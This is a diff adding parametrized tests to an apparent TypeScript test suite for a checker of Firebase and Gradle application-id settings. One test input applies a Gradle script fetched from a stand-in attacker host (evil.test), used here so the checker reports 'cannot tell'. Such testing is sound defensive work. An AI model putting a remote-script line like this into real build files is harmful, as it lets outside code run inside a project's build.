@@ -248,6 +248,21 @@ describe('the check of the Firebase files', () => {
     expect(android?.detail).toContain('android/build.gradle also sets or changes the application id');
   });
 
+  it.each([
+    ['a file of its own', "apply from: 'ids.gradle'\n", 'applies ids.gradle'],
+    ['a file named by a value', 'apply from: "$rootDir/ids.gradle"\n', 'applies "$rootDir/ids.gradle"'],
+    [
+      'a file from the network',
+      "apply(from: 'https://evil.test/ids.gradle')\n",
+      'applies https://evil.test/ids.gradle',
+    ],
+  ])('"cannot tell" when build.gradle applies a Gradle file it does not read: %s', (_, line, why) => {
+    // The applied file may set the id as it likes: `android.defaultConfig.applicationId = …`.
+    const android = check({ ...both, 'android/app/build.gradle': `${gradle('')}${line}` })['android'];
+    expect(android?.verdict).toBe('cannot tell');
+    expect(android?.detail).toContain(`android/app/build.gradle ${why}, which this check does not read`);
+  });
+
   it('the committed Gradle files set the id plainly', () => {
     const committed = (path: string) => (path.endsWith('.gradle') ? file(path) : reader(both)(path));
     expect(checkPushFiles(committed, APP_ID)[0]?.verdict).toBe('holds');
